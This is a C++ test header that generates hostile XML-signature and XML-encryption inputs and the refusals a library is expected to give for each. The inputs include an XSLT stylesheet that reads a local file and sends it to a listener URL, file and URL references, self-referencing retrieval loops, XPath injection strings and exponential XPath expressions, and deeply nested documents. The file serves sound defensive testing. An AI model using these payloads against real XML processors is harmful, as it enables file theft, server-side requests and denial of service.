#pragma once

// XML that would turn the signature library against the program: stylesheets that read files
// and send them to a URL, references and key retrievals that read outside the document, chains
// of RetrievalMethods and Manifests that never end, XPath whose work grows faster than the
// document, and nesting deeper than any tree walk should go. Each case names the part of the
// refusal that says what was refused, and comes as a signed document, as what an EncryptedData's
// KeyInfo holds, or as a whole document (refused by the parse). Sizes are those a test can
// afford; the shapes are those that end or occupy the program at full size.
#include <QByteArray>
#include <QCryptographicHash>
#include <QHostAddress>
#include <QTcpServer>
#include <string>
#include <vector>

namespace HostileXmlShapes {

constexpr const char* dsigNs = "http://www.w3.org/2000/09/xmldsig#";
constexpr const char* xencNs = "http://www.w3.org/2001/04/xmlenc#";
constexpr const char* xsltUri = "http://www.w3.org/TR/1999/REC-xslt-19991116";
constexpr const char* xpathUri = "http://www.w3.org/TR/1999/REC-xpath-19991116";
constexpr const char* filter2Uri = "http://www.w3.org/2002/06/xmldsig-filter2";
constexpr const char* c14nUri = "http://www.w3.org/TR/2001/REC-xml-c14n-20010315";
constexpr const char* envelopedUri = "http://www.w3.org/2000/09/xmldsig#enveloped-signature";
constexpr const char* base64Uri = "http://www.w3.org/2000/09/xmldsig#base64";
constexpr const char* manifestType = "http://www.w3.org/2000/09/xmldsig#Manifest";

// A listener on the loopback address that nothing may reach: whatever connects stays in its
// backlog, where touched() sees it.
class UntouchedListener {
public:
    UntouchedListener() { server.listen(QHostAddress::LocalHost, 0); }
    bool listening() const { return server.isListening(); }
    std::string url() const { return "http://127.0.0.1:" + std::to_string(server.serverPort()); }
    bool touched() { return server.hasPendingConnections() || server.waitForNewConnection(0); }

private:
    QTcpServer server;
};

struct Case {
    std::string name;
    // The part of the refusal's text that names what was refused.
    std::string reason;
    // The code verification gives the signature: -161 (reads outside), -162 (transform), -10
    // (what loading would fail or loop on), -12 (answered as an invalid signature); for a whole
    // document, the parse's -7.
    int verifyCode = 0;
    // Signed document (verification); empty when the shape is one of encrypted data only.
    std::string signedDocument;
    // Elements for the ds:KeyInfo of an EncryptedData (decryption); empty when none.
    std::string keyInfoContent;
    // A document every path reads as a whole, refused while parsed.
    std::string wholeDocument;
};

inline std::string transform(const std::string& algorithm, const std::string& content = "")
{
    return "<ds:Transform Algorithm=\"" + algorithm + "\">" + content + "</ds:Transform>";
}

inline std::string transforms(const std::string& list)
{
    return list.empty() ? std::string() : "<ds:Transforms>" + list + "</ds:Transforms>";
}

// In canonical form (attributes in order, no empty-element tags), so that a Manifest of them
// digests as written.
inline std::string reference(const std::string& uri, const std::string& transformList, const std::string& type = "",
                             const std::string& digest = "AAAA")
{
    return "<ds:Reference" + (type.empty() ? "" : " Type=\"" + type + "\"") + " URI=\"" + uri + "\">" +
           transforms(transformList) +
           "<ds:DigestMethod Algorithm=\"http://www.w3.org/2001/04/xmlenc#sha256\"></ds:DigestMethod>"
           "<ds:DigestValue>" +
           digest + "</ds:DigestValue></ds:Reference>";
}

inline std::string sha256Base64(const std::string& bytes)
{
    return QCryptographicHash::hash(QByteArray::fromStdString(bytes), QCryptographicHash::Sha256)
        .toBase64()
        .toStdString();
}

// An enveloped signature (not made with any key: it is refused before anything is computed)
// with its references, the KeyInfo's content and Objects, in a document element with the given
// attributes and content.
inline std::string signedDocument(const std::string& references, const std::string& keyInfo = "",
                                  const std::string& objects = "", const std::string& rootAttributes = "",
                                  const std::string& content = "<item>one</item>")
{
    return "<doc" + rootAttributes + ">" + content + "<ds:Signature xmlns:ds=\"" + dsigNs +
           "\"><ds:SignedInfo><ds:CanonicalizationMethod Algorithm=\"" + c14nUri +
           "\"/><ds:SignatureMethod Algorithm=\"http://www.w3.org/2001/04/xmldsig-more#rsa-sha256\"/>" + references +
           "</ds:SignedInfo><ds:SignatureValue>AAAA</ds:SignatureValue><ds:KeyInfo>" + keyInfo + "</ds:KeyInfo>" +
           objects + "</ds:Signature></doc>";
}

// A stylesheet that reads a local file and sends its text to the URL, and calls itself.
inline std::string leakingStylesheet(const std::string& url, const std::string& secretFile)
{
    return "<xsl:stylesheet xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\" version=\"1.0\">"
           "<xsl:template match=\"/\"><xsl:copy-of select=\"document(concat('" +
           url + "/leak?d=', string(document('file://" + secretFile +
           "'))))\"/><xsl:apply-templates select=\"/\"/></xsl:template></xsl:stylesheet>";
}

// The nested count of the issue: every node counts every node, and again.
inline const char* nestedCounts()
{
    return "count(//node()[count(//node()[count(//node()) > 1]) > 1]) > 0";
}

inline std::string retrievalMethod(const std::string& uri, const std::string& transformList = "",
                                   const std::string& attributes = "")
{
    return std::string("<ds:RetrievalMethod xmlns:ds=\"") + dsigNs + "\" URI=\"" + uri + "\"" + attributes +
           " Type=\"http://www.w3.org/2001/04/xmlenc#EncryptedKey\">" + transforms(transformList) +
           "</ds:RetrievalMethod>";
}

inline std::string encryptedKey(const std::string& attributes, const std::string& keyInfo,
                                const std::string& cipherData)
{
    return std::string("<xenc:EncryptedKey xmlns:xenc=\"") + xencNs + "\" xmlns:ds=\"" + dsigNs + "\"" + attributes +
           "><xenc:EncryptionMethod Algorithm=\"http://www.w3.org/2001/04/xmlenc#rsa-1_5\"/>" +
           (keyInfo.empty() ? "" : "<ds:KeyInfo>" + keyInfo + "</ds:KeyInfo>") + "<xenc:CipherData>" + cipherData +
           "</xenc:CipherData></xenc:EncryptedKey>";
}

// `levels` nested elements, each declaring a namespace of its own when `declare`, around
// `leaves` empty elements.
inline std::string nested(int levels, bool declare, int leaves)
{
    std::string xml;
    xml.reserve(static_cast<std::size_t>(levels) * (declare ? 40 : 8) + static_cast<std::size_t>(leaves) * 4);
    for (int i = 0; i < levels; ++i)
        xml += declare ? "<e xmlns:n" + std::to_string(i) + "=\"urn:n" + std::to_string(i) + "\">" : "<e>";
    for (int i = 0; i < leaves; ++i)
        xml += "<a/>";
    for (int i = 0; i < levels; ++i)
        xml += "</e>";
    return xml;
}

// A signed document of `items` elements under the signature's XPath transform.
inline std::string itemsUnderXPath(int items, const std::string& expression, const std::string& rootAttributes = "")
{
    std::string content;
    for (int i = 0; i < items; ++i)
        content += "<item/>";
    return signedDocument(reference("", transform(xpathUri, "<ds:XPath>" + expression + "</ds:XPath>")), "", "",
                          rootAttributes, content);
}

// An EncryptedData (its key and content made up: it is refused before either is used) whose
// KeyInfo holds the content before its EncryptedKey.
inline std::string encryptedDocument(const std::string& keyInfoContent)
{
    return std::string("<xenc:EncryptedData xmlns:xenc=\"") + xencNs + "\" xmlns:ds=\"" + dsigNs +
           "\" Type=\"http://www.w3.org/2001/04/xmlenc#Element\"><xenc:EncryptionMethod "
           "Algorithm=\"http://www.w3.org/2001/04/xmlenc#aes128-cbc\"/><ds:KeyInfo>" +
           keyInfoContent + encryptedKey("", "", "<xenc:CipherValue>AA==</xenc:CipherValue>") +
           "</ds:KeyInfo><xenc:CipherData><xenc:CipherValue>AAAA</xenc:CipherValue></xenc:CipherData>"
           "</xenc:EncryptedData>";
}

// A real encrypted document with the content put first into the KeyInfo of its EncryptedData.
inline std::string withKeyInfoContent(const std::string& encrypted, const std::string& content)
{
    const std::size_t encryptedData = encrypted.find("EncryptedData");
    const std::size_t keyInfo = encrypted.find("KeyInfo", encryptedData);
    const std::size_t tagEnd = encrypted.find('>', keyInfo);
    if (encryptedData == std::string::npos || keyInfo == std::string::npos || tagEnd == std::string::npos)
        return encrypted;
    return encrypted.substr(0, tagEnd + 1) + content + encrypted.substr(tagEnd + 1);
}

// An Id of `depth` nested parentheses: the XPath parser it is pasted into recurses once for each.
inline std::string nestedParentheses(int depth)
{
    return std::string(static_cast<std::size_t>(depth), '(') + "x" + std::string(static_cast<std::size_t>(depth), ')');
}

// A KeyInfo's certificate, so that verification gets as far as the digests.
inline std::string certificateKeyInfo(const std::string& certificateBase64)
{
    return "<ds:X509Data><ds:X509Certificate>" + certificateBase64 + "</ds:X509Certificate></ds:X509Data>";
}

inline std::string repeated(const std::string& part, int times)
{
    std::string all;
    all.reserve(part.size() * static_cast<std::size_t>(times));
    for (int i = 0; i < times; ++i)
        all += part;
    return all;
}

// Shapes whose every part is in order - References that digest as they say, a certificate to
// verify with - and whose work the request's budget ends: only the signature values are made
// up, and the digests come first. Verification only.
inline std::vector<Case> budgetCases(const std::string& certificateBase64)
{
    const std::string keyInfo = certificateKeyInfo(certificateBase64);
    const std::string budgetReason = "it needs more than the work budget of 64 MiB of canonicalised and digested bytes";
    std::vector<Case> list;

    // 30 Manifest-type References to one Manifest of 30 whole-document References.
    {
        const std::string content = "<item>" + std::string(256 * 1024, 'm') + "</item>";
        const std::string wholeDocument =
            reference("", transform(envelopedUri), "", sha256Base64("<doc>" + content + "</doc>"));
        const std::string manifestBody = repeated(wholeDocument, 30);
        const std::string canonicalManifest =
            std::string("<ds:Manifest xmlns:ds=\"") + dsigNs + "\" Id=\"m\">" + manifestBody + "</ds:Manifest>";
        const std::string toManifest = reference("#m", "", manifestType, sha256Base64(canonicalManifest));
        list.push_back(
            {"thirty Manifest-type References to a Manifest of thirty whole-document References", budgetReason, -10,
             signedDocument(repeated(toManifest, 30), keyInfo,
                            "<ds:Object><ds:Manifest Id=\"m\">" + manifestBody + "</ds:Manifest></ds:Object>", "",
                            content),
             "", ""});
    }
    // A hundred Signatures of 30 References each to one element.
    {
        const std::string data = "<data Id=\"data\">" + std::string(64 * 1024, 'd') + "</data>";
        const std::string signature =
            std::string("<ds:Signature xmlns:ds=\"") + dsigNs +
            "\"><ds:SignedInfo><ds:CanonicalizationMethod Algorithm=\"" + c14nUri +
            "\"/><ds:SignatureMethod Algorithm=\"http://www.w3.org/2001/04/xmldsig-more#rsa-sha256\"/>" +
            repeated(reference("#data", "", "", sha256Base64(data)), 30) +
            "</ds:SignedInfo><ds:SignatureValue>AAAA</ds:SignatureValue><ds:KeyInfo>" + keyInfo +
            "</ds:KeyInfo></ds:Signature>";
        list.push_back({"a hundred Signatures of thirty References each", budgetReason, -10,
                        "<doc>" + data + repeated(signature, 100) + "</doc>", "", ""});
    }
    // 30 Base64 References to one big text node.
    {
        std::string bytes(3 * 1024 * 1024, '\0');
        for (std::size_t i = 0; i < bytes.size(); ++i)
            bytes[i] = static_cast<char>((i * 7919) >> 3);
        const std::string text = QByteArray::fromStdString(bytes).toBase64().toStdString();
        list.push_back({"thirty Base64 References to one big text node", budgetReason, -10,
                        signedDocument(repeated(reference("#blob", transform(base64Uri), "", sha256Base64(bytes)), 30),
                                       keyInfo, "", "", "<blob Id=\"blob\">" + text + "</blob>"),
                        "", ""});
    }
    return list;
}

inline std::vector<Case> cases(const std::string& url, const std::string& secretFile)
{
    const std::string stylesheet = leakingStylesheet(url, secretFile);
    const std::string target = "<ds:KeyName xmlns:ds=\"" + std::string(dsigNs) + "\" Id=\"target\">k</ds:KeyName>";
    std::string sixTransforms;
    for (int i = 0; i < 6; ++i)
        sixTransforms += transform(c14nUri);
    // Far more namespaces than elements of signed documents declare, each in scope at every element
    // below.
    std::string manyNamespaces;
    for (int i = 0; i < 250; ++i)
        manyNamespaces += " xmlns:p" + std::to_string(i) + "=\"urn:p" + std::to_string(i) + "\"";
    const std::string xpathText = "x') or count(//node()[count(//node()) > 1]) > 0 or ('";
    const std::string nestedId = nestedParentheses(100000);

    const auto keyInfoCase = [](std::string name, std::string reason, int verifyCode, const std::string& content) {
        return Case{
            std::move(name), std::move(reason), verifyCode, signedDocument(reference("", ""), content), content, ""};
    };
    const auto signatureCase = [](std::string name, std::string reason, int verifyCode, std::string document) {
        return Case{std::move(name), std::move(reason), verifyCode, std::move(document), "", ""};
    };
    std::vector<Case> list = {
        keyInfoCase("a stylesheet in a RetrievalMethod of the whole document", "the RetrievalMethod URI \"\"", -10,
                    retrievalMethod("", transform(xsltUri, stylesheet))),
        keyInfoCase("a stylesheet in a RetrievalMethod of an element", "an XSLT transform", -162,
                    retrievalMethod("#target", transform(xsltUri, stylesheet)) + target),
        keyInfoCase("a RetrievalMethod of a URL", "the RetrievalMethod URI \"" + url + "/key\"", -161,
                    retrievalMethod(url + "/key")),
        keyInfoCase("a RetrievalMethod of a RetrievalMethod", "a RetrievalMethod in what a RetrievalMethod", -10,
                    retrievalMethod("#again") + retrievalMethod("#again", "", " Id=\"again\"")),
        keyInfoCase("an EncryptedKey whose RetrievalMethod leads back to it",
                    "a RetrievalMethod in what a RetrievalMethod", -10,
                    retrievalMethod("#loop") + encryptedKey(" Id=\"loop\"", retrievalMethod("#loop"),
                                                            "<xenc:CipherValue>AA==</xenc:CipherValue>")),
        keyInfoCase("a cipher reference to a URL", "the CipherReference URI \"" + url + "/cipher\"", -161,
                    encryptedKey("", "", "<xenc:CipherReference URI=\"" + url + "/cipher\"/>")),
        keyInfoCase("a cipher reference to a local file", "the CipherReference URI \"file://" + secretFile + "\"", -161,
                    encryptedKey("", "", "<xenc:CipherReference URI=\"file://" + secretFile + "\"/>")),
        keyInfoCase("an Id of XPath text in a RetrievalMethod", "the RetrievalMethod URI \"#x') or count(", -10,
                    retrievalMethod("#" + xpathText) + target),
        keyInfoCase("an Id of a hundred thousand nested parentheses in a RetrievalMethod",
                    "the RetrievalMethod URI \"#xpointer(id('((((", -10,
                    retrievalMethod("#xpointer(id('" + nestedId + "'))") + target),
        keyInfoCase("an Id of a hundred thousand nested parentheses in a cipher reference",
                    "the CipherReference URI \"#((((", -10,
                    encryptedKey("", "", "<xenc:CipherReference URI=\"#" + nestedId + "\"/>")),
        keyInfoCase("six transforms in a RetrievalMethod", "6 Transforms in one RetrievalMethod", -10,
                    retrievalMethod("#target", sixTransforms) + target),
        keyInfoCase("nested counts in a RetrievalMethod's XPath",
                    "the XPath expression \"" + std::string(nestedCounts()), -162,
                    retrievalMethod("#target",
                                    transform(xpathUri, std::string("<ds:XPath>") + nestedCounts() + "</ds:XPath>")) +
                        target),
        signatureCase("a stylesheet in a Reference", "an XSLT transform", -162,
                      signedDocument(reference("", transform(xsltUri, stylesheet)))),
        signatureCase("a Reference to a local file", "the Reference URI \"file://" + secretFile + "\"", -161,
                      signedDocument(reference("file://" + secretFile, ""))),
        signatureCase("a Reference to a URL", "the Reference URI \"" + url + "/reference\"", -161,
                      signedDocument(reference(url + "/reference", ""))),
        signatureCase("a Manifest that names itself", "a Manifest-type Reference in what a Manifest-type Reference",
                      -10,
                      signedDocument(reference("#m", "", manifestType), "",
                                     "<ds:Object><ds:Manifest Id=\"m\">" + reference("#m", "", manifestType) +
                                         "</ds:Manifest></ds:Object>")),
        signatureCase("an Id of XPath text in a Reference", "the Reference URI \"#x') or count(", -10,
                      signedDocument(reference("#" + xpathText, transform(base64Uri)))),
        signatureCase("an Id of a hundred thousand nested parentheses in a Reference", "the Reference URI \"#((((", -10,
                      signedDocument(reference("#" + nestedId, transform(base64Uri)))),
        signatureCase("a Base64 transform of an element under 250 namespaces over four thousand elements",
                      "it needs more than the work budget of 262144 XPath nodes visited", -10,
                      signedDocument(reference("#t", transform(base64Uri)), "", "", manyNamespaces,
                                     repeated("<item/>", 4000) + "<t Id=\"t\">AAAA</t>")),
        signatureCase("nested counts in an XPath transform", "the XPath expression \"" + std::string(nestedCounts()),
                      -162, itemsUnderXPath(1000, nestedCounts())),
        signatureCase("nested counts in an XPath filter", "the XPath Filter 2.0 expression", -162,
                      signedDocument(reference(
                          "", transform(filter2Uri, std::string("<f:XPath xmlns:f=\"") + filter2Uri +
                                                        "\" Filter=\"subtract\">" + nestedCounts() + "</f:XPath>")))),
        // Millions of namespace nodes for the XPath engine out of a few hundred kilobytes: the
        // enveloped form is evaluated in one walk instead, and the made-up digest answers at once.
        signatureCase("250 namespaces over 36,000 elements under XPath", "Signature INVALID", -12,
                      itemsUnderXPath(36000, "not(ancestor-or-self::ds:Signature)", manyNamespaces)),
        {"a hundred and fifty thousand levels", "nest more than 4096 levels deep", -7, "", "",
         nested(150000, false, 0)},
        {"twenty thousand levels declaring namespaces around leaves", "nest more than 4096 levels deep", -7, "", "",
         nested(20000, true, 100000)},
        {"four thousand levels around a hundred thousand leaves", "stand more than 64 levels deep on average", -7, "",
         "", nested(4000, false, 100000)},
    };
    return list;
}

}  // namespace HostileXmlShapes
